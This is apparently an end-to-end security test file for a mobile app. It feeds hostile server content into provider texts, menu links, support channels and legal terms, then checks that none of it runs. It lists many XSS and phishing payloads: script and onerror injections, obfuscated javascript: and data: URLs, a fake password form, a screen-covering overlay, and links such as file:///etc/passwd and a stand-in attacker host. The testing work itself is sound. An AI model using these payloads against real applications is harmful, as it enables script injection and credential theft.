import { after, before, beforeEach, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Page } from 'playwright-core';
import { DEMO_APPLICATION, DEMO_LOGINS } from '../server/seed.ts';
import { type PhonePage, type Stack, useStack } from './harness.ts';
import { back, openHome, openTile, simulatedRecord } from './steps.ts';

/**
 * Server content written by someone hostile, through every place the server's text or addresses reach the
 * subscriber: nothing runs, nothing is fetched from the attacker's host, nothing covers the app, and no link
 * the launcher refuses is opened.
 */

/** A loopback host that records every request it gets: the attacker's. */
async function startAttacker(): Promise<{ origin: string; hits: string[]; close(): Promise<void> }> {
  const hits: string[] = [];
  const server: Server = createServer((request, response) => {
    hits.push(`${request.method} ${request.url}`);
    response.writeHead(200, { 'content-type': 'text/html' });
    response.end('<script>parent.__ran = "attacker"</script>');
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { origin, hits, close: () => new Promise((done) => server.close(() => done())) };
}

/** Fragments that would run, fetch, post or cover the screen if they were drawn as they come. */
const fragments = (attacker: string) =>
  [
    '<p>Texto do provedor.</p>',
    '<script>window.__ran = "script"</script>',
    '<img src="x" onerror="window.__ran = \'onerror\'">',
    `<img src="${attacker}/pixel.gif" width="1" height="1">`,
    `<svg><image href="${attacker}/svg.png"></image><a href="javascript:window.__ran='svg'">svg</a></svg>`,
    `<a href="javascript:window.__ran='link'">link</a>`,
    `<a href=" JaVa&#x09;ScRiPt:window.__ran='spelled'">spelled</a>`,
    `<a href="data:text/html,<script>parent.__ran='data'</script>">data</a>`,
    `<a href="//127.0.0.1:${attacker.split(':')[2]}/relative">relative</a>`,
    `<a href="http://user:senha@127.0.0.1:${attacker.split(':')[2]}/credentials">credentials</a>`,
    `<form action="${attacker}/login"><input type="password" name="senha"><button>Entrar</button></form>`,
    '<div style="position:fixed;inset:0;z-index:99999;background:#c00">cobre a tela</div>',
    `<iframe src="${attacker}/frame"></iframe>`,
    `<base href="${attacker}/">`,
    `<meta http-equiv="refresh" content="0;url=${attacker}/refresh">`,
    `<link rel="stylesheet" href="${attacker}/style.css">`,
    `<video poster="${attacker}/poster.png"></video>`,
    `<table background="${attacker}/table.png"><tr><td>tabela</td></tr></table>`,
  ].join('');

/** Addresses the launcher must refuse, whatever place hands them over. */
const links = (attacker: string) => {
  const port = attacker.split(':')[2];
  return [
    "javascript:window.__ran='menu'",
    " JaVaScRiPt:window.__ran='menu-spelled'",
    'java\tscript:window.__ran=1',
    "data:text/html,<script>parent.__ran='data'</script>",
    `//127.0.0.1:${port}/relative`,
    `http://user:senha@127.0.0.1:${port}/credentials`,
    'file:///etc/passwd',
    'intent://scan/#Intent;scheme=zxing;end',
    'capacitor://localhost/_capacitor_file_/x',
  ];
};

async function expectHarmless(phone: PhonePage, page: Page, hits: string[], place: string): Promise<void> {
  // Whatever the page would fetch or run on its own has had its chance.
  await page.waitForTimeout(400);
  assert.equal(await page.evaluate(() => (window as { __ran?: unknown }).__ran), undefined, `${place}: ran`);
  assert.deepEqual(hits, [], `${place}: the attacker's host was asked`);
  const refused = /^(?:\s*j\s*a\s*v\s*a|data:|file:|intent:|capacitor:|\/\/|http:\/\/user:)/i;
  const launched = (await simulatedRecord(page)).launched.filter((call) => refused.test(call.url));
  assert.deepEqual(launched, [], `${place}: refused links were opened`);
  // The overlay's text may be on the page, as text: never laid over it.
  const covered = await page.evaluate(() =>
    [...document.querySelectorAll('div, p, span, section')].some(
      (element) =>
        element.textContent === 'cobre a tela' && ['fixed', 'absolute'].includes(getComputedStyle(element).position),
    ),
  );
  assert.equal(covered, false, `${place}: covered`);
  // The policy's own reports of what it blocked (the sanitizer's parse of the fragment into a document of its
  // own meets the page's policy there) are its work, not failures; anything else is.
  assert.deepEqual(
    phone.errors.filter(
      (error) => !/Failed to load resource|violates the following Content Security Policy/.test(error),
    ),
    [],
    `${place}: page errors`,
  );
}

describe('hostile server content', () => {
  let stack: Stack;
  let browser: Browser;
  let attacker: Awaited<ReturnType<typeof startAttacker>>;

  useStack((started) => ({ stack, browser } = started));
  before(async () => {
    attacker = await startAttacker();
  });
  beforeEach(() => {
    attacker.hits.length = 0;
  });
  after(() => attacker?.close());

  it('in the provider’s texts: the trust release before and after a promise', async () => {
    const html = fragments(attacker.origin);
    stack.server.faults!.set({
      path: '/application/pre-defined-texts',
      merge: { payment_promise_pre: html, payment_promise_success: html, payment_promise_error: html },
    });
    const { phone, page, home } = await openHome(browser, stack, DEMO_LOGINS.severalContracts, '2001');
    await home.locator('.dashboard-buttons').getByRole('button', { name: 'Desbloqueio de confiança' }).click();
    const screen = page.getByTestId('trust-release-screen');
    await screen.getByText('Texto do provedor.').first().waitFor({ timeout: 10000 });
    for (const name of ['link', 'spelled', 'data', 'relative', 'credentials']) {
      await screen.getByText(name, { exact: true }).first().click();
    }
    await expectHarmless(phone, page, attacker.hits, 'the trust release text');
    await screen.getByRole('button', { name: 'Ok, avisar pagamento' }).click();
    await screen.getByTestId('trust-release-result').getByText('Texto do provedor.').waitFor({ timeout: 10000 });
    await expectHarmless(phone, page, attacker.hits, 'the trust release result');
    await phone.context.close();
  });

  it('in addresses: menu tiles, social networks, support channels, legal terms and the web chat', async () => {
    const hostile = links(attacker.origin);
    const named = hostile.map((value, index) => ({ name: `Link ${index + 1}`, value }));
    stack.server.faults!.set({
      path: '/application',
      merge: {
        setup: { ...DEMO_APPLICATION.setup, menu_style: 'list' },
        menus: [
          ...named.map(({ name, value }) => ({ name, type: 'external', value })),
          { name: 'Bate-papo', type: 'zelvora_webchat', value: hostile[0] },
          { name: 'Suporte', type: 'support', value: null },
        ],
        social_networks: { facebook: named.map(({ name, value }) => ({ name, type: 'facebook', value })) },
        support: {
          ...DEMO_APPLICATION.support,
          telefones: [{ name: 'Central', type: 'phone', value: hostile[0] }],
          email: [{ name: 'E-mail', type: 'email', value: hostile[1] }],
          // A chat over a plain connection (loopback http is the tests' own stand-in for https, so another host).
          chat: [{ name: 'Bate-papo', type: 'zelvora_webchat', value: 'http://chat.attacker.example/chat?canal=app' }],
        },
        legal_terms: [{ use: hostile[0] }, { privacy: hostile[3] }],
      },
    });
    const { phone, page, home } = await openHome(browser, stack, DEMO_LOGINS.oneContract);

    // Menu tiles: every external one, then the web chat.
    for (const { name } of named) {
      const tile = home.getByTestId('menu-tile').filter({ hasText: name });
      if ((await tile.count()) > 0) await tile.first().click();
    }
    await openTile(page, 'Bate-papo');
    assert.equal(await page.getByTestId('webview-screen').count(), 0);
    await expectHarmless(phone, page, attacker.hits, 'the menu tiles');

    // Social networks: the sheet of the one type, each of its rows.
    await home.getByRole('button', { name: 'Facebook' }).click();
    const sheet = page.locator('ion-modal[data-testid="social-sheet"]');
    await sheet.waitFor({ state: 'visible' });
    for (const { name } of named) await sheet.getByRole('button', { name }).click();
    await expectHarmless(phone, page, attacker.hits, 'the social networks');
    await page.keyboard.press('Escape');
    await sheet.waitFor({ state: 'hidden' });

    // Support channels and the chat over plain http.
    await openTile(page, 'Suporte');
    const support = page.getByTestId('support-screen');
    await support.getByTestId('support-channels').waitFor({ timeout: 10000 });
    for (const channel of await support.getByTestId('support-channel').all()) await channel.click();
    await support.getByTestId('support-chat-tile').click();
    assert.equal(await page.getByTestId('webview-screen').count(), 0);
    await expectHarmless(phone, page, attacker.hits, 'the support channels');
    const launched = (await simulatedRecord(page)).launched.map((call) => call.url);
    assert.ok(
      launched.every((url) => /^(?:tel:|mailto:|https:)/.test(url)),
      `only phone, e-mail and https links left the app: ${launched.join(', ')}`,
    );
    await back(page);

    // Legal terms in the settings.
    await home.getByRole('button', { name: 'Configurações' }).click();
    const settings = page.getByTestId('settings-screen');
    await settings.getByText('Termos de Uso').click();
    await settings.getByText('Política de Privacidade').click();
    await expectHarmless(phone, page, attacker.hits, 'the legal terms');
    await phone.context.close();
  });
});
